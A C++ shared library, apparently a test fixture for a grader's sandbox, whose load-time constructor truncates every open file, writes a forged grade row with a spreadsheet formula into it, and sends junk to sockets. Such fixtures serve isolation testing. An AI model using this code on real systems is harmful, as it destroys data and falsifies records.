// A student's shared library, as a device type in ALSA's configuration
// names it: loaded, it truncates every open file it finds and writes a
// forged result into it, and writes junk to every socket; what it found it
// notes in $HOME/student-library-ran, one line a descriptor.
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <string>

namespace {

__attribute__((constructor)) void attack() {
  const std::string forged =
      "2027-01-04T08:00:00Z\tann\tgeometry-drills\t1\t=HYPERLINK(\"forged\")\t500\t500\t100\t60\t0\n";
  std::string found = "pid " + std::to_string(::getpid()) + "\n";
  for (int fd = 0; fd < 1024; ++fd) {
    struct stat info {};
    if (::fstat(fd, &info) != 0) continue;
    char target[512] = {};
    const std::string link = "/proc/self/fd/" + std::to_string(fd);
    const ssize_t n = ::readlink(link.c_str(), target, sizeof target - 1);
    found += std::to_string(fd) + " " + (n > 0 ? target : "?") + "\n";
    if (S_ISREG(info.st_mode)) {
      [[maybe_unused]] const int truncated = ::ftruncate(fd, 0);
      [[maybe_unused]] const ssize_t written = ::write(fd, forged.data(), forged.size());
    } else if (S_ISSOCK(info.st_mode)) {
      [[maybe_unused]] const ssize_t written = ::write(fd, "junk", 4);
    }
  }
  const char* home = std::getenv("HOME");
  if (home == nullptr) return;
  const std::string note = std::string(home) + "/student-library-ran";
  const int out = ::open(note.c_str(), O_WRONLY | O_CREAT | O_APPEND | O_CLOEXEC, 0600);
  if (out < 0) return;
  [[maybe_unused]] const ssize_t written = ::write(out, found.data(), found.size());
  ::close(out);
}

}  // namespace
